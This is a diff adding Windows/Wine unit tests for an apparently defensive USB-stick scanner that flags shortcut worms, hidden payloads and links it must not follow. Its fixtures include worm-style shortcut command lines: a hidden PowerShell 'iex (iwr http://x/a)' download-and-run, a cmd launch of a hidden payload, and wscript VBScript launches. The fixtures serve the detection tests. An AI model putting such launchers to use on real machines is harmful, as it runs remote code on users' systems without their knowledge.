@@ -102,6 +102,23 @@ TEST(StickCalls, NamesThatPlainPathsCannotReachAreListedAndRead) {
         EXPECT_EQ(read.error, 0u) << name;
         EXPECT_EQ(read.bytes, "bytes of " + name) << name;
     }
+
+    // The 8.3 name the file system keeps beside a long one comes with the
+    // listing, as GetShortPathNameW gives it.
+    MakeFolder("S:\\short");
+    MakeFile("S:\\short\\payload.data", "MZ");
+    wchar_t shortPath[MAX_PATH] = {};
+    GetShortPathNameW(L"\\\\?\\S:\\short\\payload.data", shortPath, MAX_PATH);
+    std::wstring shortName = shortPath;
+    shortName = shortName.substr(shortName.find_last_of(L'\\') + 1);
+    const FolderEntry* entry = Named(platform.listStickFolder("S:\\short", 10), "payload.data");
+    ASSERT_NE(entry, nullptr);
+    EXPECT_EQ(entry->shortName, shortName == L"payload.data" ? "" : Utf8(shortName));
+
+    // A shortcut written on a Chinese Windows XP holds its LinkInfo path in
+    // GBK; run.sh runs these tests under code page 936.
+    ASSERT_EQ(GetACP(), 936u);
+    EXPECT_EQ(platform.fromAnsiCodePage("E:\\\xD5\xD5\xC6\xAC\\x.exe"), "E:\\照片\\x.exe");
 }
 
 TEST(StickCalls, ReadsAndListsStayWithinTheirBounds) {
@@ -138,6 +155,25 @@ TEST(StickCalls, PathsLongerThanMaxPathWork) {
     EXPECT_EQ(platform.readStickFile(path + "\\far.txt", 10).bytes, "far");
 }
 
+// The Win32 platform, noting every path of a stick it is asked to list or
+// look at.
+class Asked : public Win32Platform {
+public:
+    std::vector<std::string> paths;
+    FolderListing listStickFolder(const std::string& path, std::size_t limit) override {
+        paths.push_back(path);
+        return Win32Platform::listStickFolder(path, limit);
+    }
+    std::uint32_t stickAttributes(const std::string& path) override {
+        paths.push_back(path);
+        return Win32Platform::stickAttributes(path);
+    }
+    FileRead readStickFile(const std::string& path, std::size_t limit) override {
+        paths.push_back(path);
+        return Win32Platform::readStickFile(path, limit);
+    }
+};
+
 // A folder link on a stick can lead anywhere, C: included. What Wine makes of
 // a Linux symbolic link decides what this test can show: where it reports the
 // link as a reparse point, the check must report it and never enter it.
@@ -149,13 +185,23 @@ TEST(StickCalls, ALinkIsNeverEntered) {
         GTEST_SKIP() << "this Wine shows a Linux symbolic link as a plain folder, not as a reparse "
                         "point; the check's handling of links is covered against the fake";
     }
-    const StickReport report = CheckStick(platform, kRoot);
+    // A shortcut whose command line names a file behind the link: the path
+    // is walked part by part and stops at the link, so nothing behind it is
+    // listed or asked for (on Vista and later a link to \\\\host\\share would
+    // hand the user's credentials to the host).
+    MakeFile("S:\\via.lnk", testing::ShortcutBytes({"C:\\WINDOWS\\system32\\wscript.exe",
+                                                     "//e:vbscript outside\\evil.exe", "", ""}));
+    Asked asked;
+    const StickReport report = CheckStick(asked, kRoot);
     bool reported = false;
     for (const Finding& finding : report.findings) {
         EXPECT_EQ(finding.path.find("S:\\outside\\"), std::string::npos) << finding.path;
         reported = reported || (finding.path == "S:\\outside" && finding.kind == FindingKind::ReparsePoint);
     }
     EXPECT_TRUE(reported);
+    for (const std::string& path : asked.paths) {
+        EXPECT_NE(path.rfind("S:\\outside\\", 0), 0u) << "asked behind the link: " << path;
+    }
 }
 
 // A worm's stick through the real calls: the findings, and nothing changed.
@@ -178,6 +224,21 @@ TEST(StickCheckOnWine, FindsTheWormAndChangesNothing) {
     MakeFolder("T:\\RECYCLER", hs);
     MakeFolder("T:\\RECYCLER\\S-1-5-21-7-500", hs);
     MakeFile("T:\\RECYCLER\\S-1-5-21-7-500\\x.exe", "MZ", hs);
+    // A visible payload in a hidden and system folder, started by cmd with
+    // its switch glued on; a hidden payload named by its 8.3 name where the
+    // file system keeps one; a picture's name on a PowerShell shortcut.
+    MakeFolder("T:\\_", hs);
+    MakeFile("T:\\_\\x.exe", "MZ");
+    MakeFile("T:\\glued.lnk", ShortcutBytes({"C:\\WINDOWS\\system32\\cmd.exe", "/c_\\x.exe", "", ""}));
+    MakeFile("T:\\payload.data", "MZ", hs);
+    wchar_t shortPath[MAX_PATH] = {};
+    GetShortPathNameW(L"\\\\?\\T:\\payload.data", shortPath, MAX_PATH);
+    const std::wstring shortName = std::wstring(shortPath).substr(std::wstring(shortPath).find_last_of(L'\\') + 1);
+    MakeFile("T:\\short.lnk", ShortcutBytes({"C:\\WINDOWS\\system32\\wscript.exe",
+                                              "//e:vbscript " + Utf8(shortName), "", ""}));
+    MakeFile("T:\\假期.jpg.lnk",
+             ShortcutBytes({"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
+                            "-w hidden -c \"iex (iwr http://x/a)\"", "", ""}));
 
     const auto before = Tree(L"\\\\?\\T:");
     StickReport report;
@@ -194,9 +255,15 @@ TEST(StickCheckOnWine, FindsTheWormAndChangesNothing) {
         {"T:\\iTunesHelper.vbe", FindingKind::ShortcutPayload},
         {"T:\\Photos", FindingKind::HiddenByWorm},
         {nbsp, FindingKind::InvisibleFolder},
+        {"T:\\glued.lnk", FindingKind::ShortcutWorm},
+        {"T:\\_\\x.exe", FindingKind::ShortcutPayload},
+        {"T:\\_", FindingKind::HiddenByWorm},
+        {"T:\\short.lnk", FindingKind::ShortcutWorm},
+        {"T:\\payload.data", FindingKind::ShortcutPayload},
+        {"T:\\假期.jpg.lnk", FindingKind::ShortcutWorm},
     };
     EXPECT_EQ(found, expected);
-    EXPECT_EQ(SummaryOf(report), "在 T:\\ 上发现 6 个问题。");
+    EXPECT_EQ(SummaryOf(report), "在 T:\\ 上发现 12 个问题。");
 }
 
 TEST(StickCalls, WorkOnItsOwnThreadAndItsErrorComesBack) {
